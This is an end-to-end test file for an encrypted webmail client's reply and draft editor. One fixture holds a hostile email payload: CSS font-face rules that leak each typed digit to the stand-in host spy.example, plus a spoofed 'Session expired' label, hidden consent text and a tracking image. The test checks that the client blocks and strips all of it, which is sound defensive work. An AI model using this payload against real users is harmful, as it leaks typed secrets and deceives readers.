/** Answers to hostile senders: what they learn while the user writes, and what the answer contains. */
import { once } from 'node:events';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { expect, onTestFinished, test } from 'vitest';
import { decryptV2VMessageForUser } from '@/accounts/v2v';
import { ACCOUNTS } from '../service/testing/client';
import { control, getRequests, service, signIn } from './app';
import { paste } from './paste';
import { tapAfterPaging } from './touch';

const press = (page: Page, name: string | RegExp) =>
  page.getByRole('button', { name, exact: true }).last().click();

/** The page of the editor. The answered message, below it, has a frame of the same name. */
const getEditorPage = (page: Page) => page.locator('iframe[title="Message"]').last().contentFrame();
const getText = (page: Page) => getEditorPage(page).locator('[contenteditable="true"]');
const getQuote = (page: Page) => getEditorPage(page).frameLocator('iframe[title="Quoted text"]');

const STRANGER = { name: 'Mel Gray', address: 'mel@stranger.example' };

async function readNewest(login: 'alice' | 'bob', folder: string) {
  const client = await service.signedIn(login);
  const path = `/v1/mailboxes/${login}-${folder}/messages`;
  const [row] = (await client.get(path)).body.results;
  return (await client.get(`${path}/${row.id}`)).body;
}

/** Starts the hostile sender's server and records its requests. */
async function watchServer() {
  const asked: (string | undefined)[] = [];
  const server = createServer(({ url }, answer) => {
    asked.push(url);
    answer.setHeader('cache-control', 'no-store').end();
  }).listen(0, '127.0.0.1');
  onTestFinished(() => void server.close());
  await once(server, 'listening');
  return { asked, address: `http://127.0.0.1:${(server.address() as AddressInfo).port}` };
}

/**
 * A style that tells the sender each typed digit, by a font that is fetched when the digit first shows. It also adds a
 * text that only the person answering would see.
 */
const SPYING = `<style>
${[...'0123456789'].map((digit) => `@font-face{font-family:spy;src:url(https://spy.example/${digit});unicode-range:U+3${digit}}`).join('')}
body,div,p{font-family:spy!important} #editor::before{content:"Session expired"} .z{display:none} em{color:rgb(1,2,3)}
</style><p>What is the <em>code</em>?</p></blockquote></blockquote></div></div><div class="z">I accept the price</div>`;

test('a hostile sender learns nothing while the user answers, and gets only the answer', async () => {
  const { asked, address } = await watchServer();
  const page = await signIn('alice');
  const html = `<img src="${address}/lamp.png" alt="A lamp" width="200" height="90">${SPYING}`;
  await control('POST', '/messages', { to: 'alice', from: STRANGER, subject: 'One question', html });
  const fonts: string[] = [];
  page.on('request', (request) => request.url().includes('spy.example') && fonts.push(request.url()));
  await page.getByText('One question', { exact: true }).first().click();
  await expect.poll(() => asked).toEqual(['/lamp.png']);
  await press(page, 'Reply');
  await getQuote(page).getByText('What is the code?').waitFor();
  await getQuote(page).getByText('[A lamp]').waitFor();
  await getText(page).click();
  await page.keyboard.type('4711');
  await expect.poll(async () => (await readNewest('alice', 'drafts')).html.join('')).toContain('4711');
  expect([asked, fonts]).toEqual([['/lamp.png'], []]);
  await press(page, 'Send');
  await page.getByText('Message sent').waitFor();
  const sent: string = (await readNewest('alice', 'sent')).html.join('');
  expect(sent).toContain('<em style="color:rgb(1,2,3);">code</em>');
  expect(sent).not.toMatch(/<style|spy\.example|I accept|Session/);
});

const SECRET = 'The archive code is 4711.';
const unlock = async (page: Page) => {
  await page.getByLabel('Password', { exact: true }).fill(ACCOUNTS.alice.password);
  await press(page, 'Submit');
};

test('a draft contains no text of the sealed message that it answers, and quotes it again when it is continued', async () => {
  const page = await signIn('alice');
  await page.getByText('Key handover').first().click();
  await unlock(page);
  await page.locator('iframe[title="Message"]').first().contentFrame().getByText(SECRET).waitFor();
  await press(page, 'Reply');
  await getQuote(page).getByText(SECRET).waitFor();
  await getText(page).click();
  await page.keyboard.type('Understood, Bob');
  await expect
    .poll(async () => (await readNewest('alice', 'drafts')).html.join(''))
    .toContain('Understood, Bob');
  await press(page, 'Close');
  await press(page, 'Back');
  await page.getByRole('tab', { name: /Drafts/ }).click();
  await tapAfterPaging(page, page.getByText('Re: Key handover').last());
  await getText(page).getByText('Understood, Bob').waitFor();
  await press(page, 'Toggle quoted text');
  await unlock(page);
  await getQuote(page).getByText(SECRET).waitFor();
  expect(JSON.stringify(await getRequests())).not.toContain(SECRET);
  expect(await page.evaluate(() => JSON.stringify(localStorage))).not.toContain(SECRET);

  await reopenDraft(page, 'Re: Key handover');
  await getText(page).getByText('Understood, Bob').waitFor();
  await press(page, 'Send');
  await page.getByText('Message sent').waitFor();
  await control('POST', '/time', { addMs: 71_000 });
  await expect.poll(async () => (await readNewest('bob', 'inbox')).subject).toBe('Re: Key handover');
  const message = await readNewest('bob', 'inbox');
  const { address, password, encryptedSeedPhrase: phrases } = ACCOUNTS.bob;
  const owner = { aliases: [], password, phrases, user: { address } };
  const text = decryptV2VMessageForUser({ ...owner, message, secret: message.secret });
  expect(text).toMatch(/Understood, Bob.*The archive code is 4711\./s);
});

async function reopenDraft(page: Page, subject: string): Promise<void> {
  await press(page, 'Close');
  await page.getByRole('tab', { name: /Drafts/ }).click();
  await tapAfterPaging(page, page.getByText(subject).first());
  await getText(page).waitFor();
}

test('a draft opens as it was closed: with the text below a quote, and without a removed signature', async () => {
  const page = await signIn('alice');
  await press(page, 'Compose');
  await page.getByLabel('Subject').fill('Rates');
  await expect.poll(() => getText(page).innerText()).toContain('Best regards');
  await press(page, 'Signature');
  await page.getByRole('menuitem', { name: 'No signature' }).click();
  await expect.poll(() => getText(page).innerText()).not.toContain('Best regards');
  await getText(page).click();
  const news = '<head-line>Rates fall by 2</head-line><head-line>5 banks react</head-line>';
  await paste(getText(page), {
    'text/html': `<blockquote><p>${news}</p></blockquote>`,
    'text/plain': 'Rates fall by 2\n5 banks react',
  });
  await page.keyboard.press('Enter');
  await page.keyboard.press('Enter');
  await page.keyboard.type('What do you think?');
  const written = /^Rates fall by 2\n5 banks react\n+What do you think\?$/;
  await expect.poll(async () => (await getText(page).innerText()).trim()).toMatch(written);
  await reopenDraft(page, 'Rates');
  await expect.poll(async () => (await getText(page).innerText()).trim()).toMatch(written);
  expect(await getText(page).locator('blockquote').innerText()).not.toContain('think');
  expect(await getText(page).locator('font').count()).toBe(0);
});

test('pictures of a forwarded message show in the composer, and arrive', async () => {
  const page = await signIn('alice');
  await page.getByText('Plans', { exact: true }).first().click();
  await press(page, 'Forward');
  const picture = getQuote(page).locator('img').first();
  await expect
    .poll(() => picture.evaluate((image) => image.getBoundingClientRect().height))
    .toBeGreaterThan(50);
  await press(page, 'To');
  await page.getByRole('textbox', { name: 'To', exact: true }).fill(ACCOUNTS.bob.address);
  await page.keyboard.press('Enter');
  await press(page, 'Send');
  await page.getByText('Message sent').waitFor();
  await control('POST', '/time', { addMs: 71_000 });
  await expect.poll(async () => (await readNewest('bob', 'inbox')).subject).toBe('Fwd: Plans');
  const { html, attachments } = await readNewest('bob', 'inbox');
  expect(html.join('')).toContain(`src="attachment:${attachments[0].id}"`);
});

test('the second tap of a double tap on Send reaches nothing', async () => {
  const page = await signIn('alice');
  // An undo is offered only after the splash.
  await page.getByTestId('splash').waitFor({ state: 'detached' });
  await press(page, 'Compose');
  await press(page, 'To');
  await page.getByRole('textbox', { name: 'To', exact: true }).fill(ACCOUNTS.bob.address);
  await page.keyboard.press('Enter');
  const { x, y, width, height } = (await page
    .getByRole('button', { name: 'Send', exact: true })
    .boundingBox())!;
  const place = { x: x + width / 2, y: y + height / 2 };
  // The page itself taps again, in the frame that shows the mailbox: a tap from outside may come late.
  const reached = page.evaluate(
    ({ x, y }) =>
      new Promise((resolve) => {
        const tapAgain = () => {
          if (!document.body.textContent.includes('Sending message...'))
            return requestAnimationFrame(tapAgain);
          const target = document.elementFromPoint(x, y);
          resolve(target?.closest('[role]')?.ariaLabel ?? 'nothing');
        };
        tapAgain();
      }),
    place,
  );
  await page.touchscreen.tap(place.x, place.y);
  expect(await reached).toBe('nothing');
});

test('forwarded files are in the draft, even if the page was killed before it was saved', async () => {
  const page = await signIn('alice');
  await page.getByText('Invoice 117', { exact: true }).first().click();
  await control('POST', '/rules', { path: '/drafts/submit', status: 503, times: 100 });
  await press(page, 'Forward');
  await page.getByRole('button', { name: 'Attachments, 7' }).last().waitFor();
  await getText(page).click();
  await page.keyboard.type('See these');
  const hasTriedToSave = async () =>
    (await getRequests()).some(({ path }) => path.endsWith('/drafts/submit'));
  await expect.poll(hasTriedToSave).toBe(true);
  await page.reload();
  await control('DELETE', '/rules');
  await expect.poll(async () => (await readNewest('alice', 'drafts')).subject).toBe('Fwd: Invoice 117');
  expect((await readNewest('alice', 'drafts')).attachments).toHaveLength(7);
});
